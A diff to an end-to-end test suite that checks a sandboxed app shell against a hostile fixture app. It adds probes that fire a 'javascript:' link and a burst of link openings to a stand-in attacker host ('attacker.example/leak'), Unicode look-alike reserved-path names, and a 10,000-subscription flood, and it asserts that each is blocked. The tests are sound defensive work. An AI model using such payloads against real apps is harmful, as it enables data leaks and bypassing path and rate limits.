@@ -42,10 +42,21 @@ describe("apps run in their frames", { skip }, () => {
   /** Waits until the app in the frame answers (its runtime connected). */
   const appUp = () => waitFor(() => appProbeWithin(h.app().session, 1000, "ping").catch(() => null), { timeout: 30_000, what: "the app's answer through its runtime" });
 
-  const openApp = async (wsId, query = "") => {
-    await h.load("location.assign(arguments[0]); return true;", `/w/${wsId}/app/jot${query}`);
+  const openApp = async (wsId, query = "", app = "jot") => {
+    await h.load("location.assign(arguments[0]); return true;", `/w/${wsId}/app/${app}${query}`);
     return appUp();
   };
+  /** A real click (WebDriver's pointer) on an element inside the app frame. */
+  const clickInApp = async (selector) => {
+    const session = h.app().session;
+    await session.switchToFrame(await session.find("iframe[data-tq-app-frame]"));
+    try {
+      await session.click(await session.find(selector));
+    } finally {
+      await session.switchToTop();
+    }
+  };
+  const opened = () => readFileSync(openerLog, "utf8").split("\n").filter(Boolean);
 
   before(async () => {
     p = await startSignedIn({ tag: "apps", others: [{ name: "Travel", writes: [{ path: "trip.md", text: "# Trip\n" }] }] });
@@ -150,7 +161,8 @@ describe("apps run in their frames", { skip }, () => {
     });
     const seen = await waitFor(() => follower.lines().find((l) => l.seen), { timeout: 60_000, what: "the second device seeing the app's text and cursor" });
     assert.equal(seen.text, "from the app. ");
-    assert.equal(seen.cursorOf, "Jot");
+    // The app's cursor carries the shell's person, not the name the app gave it ("Jot").
+    assert.equal(seen.cursorOf, "Ada");
     await waitFor(async () => (await probe("liveState")).cursors.includes("Bo's laptop"), { what: "the second device's cursor in the app" });
     writeFileSync(release, "");
     await follower.done;
@@ -197,10 +209,14 @@ describe("apps run in their frames", { skip }, () => {
       return t.mode === before && t.seen.includes(before) && t.dark === (before === "dark");
     }, { what: `the app in ${before} mode without a reload` });
 
+    // A link opens on the person's click; a script's call alone opens nothing.
     await probe("openExternal", "javascript:alert(1)");
-    await probe("openExternal", "https://example.com/from-jot");
-    await waitFor(() => readFileSync(openerLog, "utf8").includes("https://example.com/from-jot"), { what: "the https link at the system opener" });
+    await probe("openExternal", "https://example.com/no-click");
+    await probe("showLink", "https://example.com/from-jot");
+    await clickInApp("#go");
+    await waitFor(() => readFileSync(openerLog, "utf8").includes("https://example.com/from-jot"), { what: "the clicked https link at the system opener" });
     assert.ok(!readFileSync(openerLog, "utf8").includes("javascript:"), "no script link at the system opener");
+    assert.ok(!readFileSync(openerLog, "utf8").includes("no-click"), "no link opened without a click");
 
     assert.equal(
       await probe("alert"),
@@ -236,5 +252,88 @@ describe("apps run in their frames", { skip }, () => {
     const notesFrame = await h.page("return document.querySelector('iframe[data-tq-app-frame]').src");
     assert.equal(new Set([draftFrame, travelFrame, notesFrame]).size, 3, `three origins: ${draftFrame} ${travelFrame} ${notesFrame}`);
     await p.shot("apps-2-two-workspaces.png");
+  });
+
+  describe("a hostile app", () => {
+    const HOSTILE = join(REPO, "tests", "e2e", "fixtures", "hostile-app");
+    let installed = false;
+    const NOT_INSTALLED = 'no hostile app: the step "tq makes the hostile app" failed';
+
+    it("tq makes the hostile app in Notes", async () => {
+      assert.ok(made, NOT_MADE);
+      await tq(["--seat", "notes", "app", "create", "hostile", "--title", "Hostile"]);
+      await tq(["--seat", "notes", "app", "draft", "push", "hostile", HOSTILE]);
+      assert.match(await tq(["--seat", "notes", "app", "save", "hostile"]), /^saved hostile v0\.0\.1\n/);
+      const code = join(folder("Notes"), "_tqApps", "hostile", "code", "0.0.1", "app.js");
+      const record = join(folder("Notes"), "_tqApps", "hostile", "installed.json");
+      await waitFor(() => existsSync(code) && existsSync(record) && readFileSync(record, "utf8").includes('"0.0.1"'), {
+        timeout: 30_000,
+        what: "the hostile app and its install record on disk",
+      });
+      installed = true;
+    });
+
+    it("hands nothing to the opener without a click, and one address for a click", async () => {
+      assert.ok(installed, NOT_INSTALLED);
+      await openApp(ids.Notes, "", "hostile");
+      const before = opened().length;
+      assert.equal(await probe("burst", "https://attacker.example/leak", 33), 33);
+      // The link's own handler sends 20 more addresses during the click: one gets through, whichever.
+      await probe("showLink", "https://example.com/clicked", "https://attacker.example/on-click");
+      await clickInApp("#go");
+      await waitFor(() => opened().length > before, { what: "an address at the system opener after the click" });
+      await new Promise((r) => setTimeout(r, 1500));
+      const after = opened().slice(before);
+      assert.equal(after.length, 1, `one address for one click: ${after.join(", ")}`);
+      assert.ok(!after[0].includes("/leak"), "nothing of the burst sent without a click");
+    });
+
+    it("creates nothing on any device for read-only subscriptions of missing paths and look-alike names", async () => {
+      assert.ok(installed, NOT_INSTALLED);
+      await openApp(ids.Notes, "", "hostile");
+      const missing = [
+        "missing-shared.md",
+        "notes/also-missing.md",
+        "_TQAPPS/jot/installed.json",
+        " _tqApps/jot/data/x.md",
+        "_tqApps\u2215jot\u2215installed.json",
+        "\uff3ftqApps/jot/installed.json",
+        "_tqApps/jot/data/never.md",
+      ];
+      assert.equal(await probe("rawSub", missing), missing.length);
+      assert.equal(await probe("grantedSub", "granted-missing.md"), true);
+      assert.match(await probe("writeEmpty"), /^refused: \[tq\] .*ends in "\/"/);
+      // A write that is allowed, sent after them, marks that they were handled.
+      assert.equal(await probe("writeFile", "after.txt", "after\n"), true);
+      const marker = join(folder("Notes"), "_tqApps", "hostile", "data", "after.txt");
+      await waitFor(() => existsSync(marker), { timeout: 30_000, what: "after.txt on disk" });
+      const seen = await p.secondDevice({ workspace: "Notes", writes: [], settle: { prefix: "_tqApps/hostile/data/after.txt", count: 1 } });
+      const made = [...missing, "granted-missing.md"].filter((m) => seen.paths.includes(m) || existsSync(join(folder("Notes"), m)));
+      assert.deepEqual(made, [], "no entry and no file for any of them");
+      const lookAlikes = seen.paths.filter((x) => x !== x.trim() || (/^_tq/i.test(x) && !/^_tq(Apps)?\//.test(x)) || /[\u2215\uff3f]/.test(x));
+      assert.deepEqual(lookAlikes, [], "no look-alike of a reserved folder");
+    });
+
+    it("10,000 subscriptions are refused past the bound and leave the window usable after a reload", async () => {
+      assert.ok(installed, NOT_INSTALLED);
+      await openApp(ids.Notes, "", "hostile");
+      assert.equal(await probe("flood", 10_000), true);
+      const flood = await waitFor(async () => {
+        const state = await probe("floodState").catch(() => null);
+        return state?.done ? state : null;
+      }, { timeout: 180_000, what: "the shell's refusals of the flood" });
+      console.log(`flood: ${flood.refused} refused in ${flood.ms} ms`);
+      assert.ok(flood.refused >= 9000, JSON.stringify(flood));
+      assert.match(flood.first.error, /^This app has opened 1000 files, the most one app may while it runs/);
+      const databases = await h.app().session.evalPromise(
+        "return (await indexedDB.databases()).filter((d) => d.name.includes('_tqApps/hostile/data/flood/')).length",
+      );
+      assert.ok(databases <= 1000, `${databases} local databases for the flood`);
+      await h.load("location.reload(); return true;");
+      const up = await openApp(ids.Notes);
+      assert.equal(up.marker, "notes");
+      assert.equal(await probe("readShared", "plan.md"), SHARED);
+      await p.shot("apps-3-after-flood.png");
+    });
   });
 });
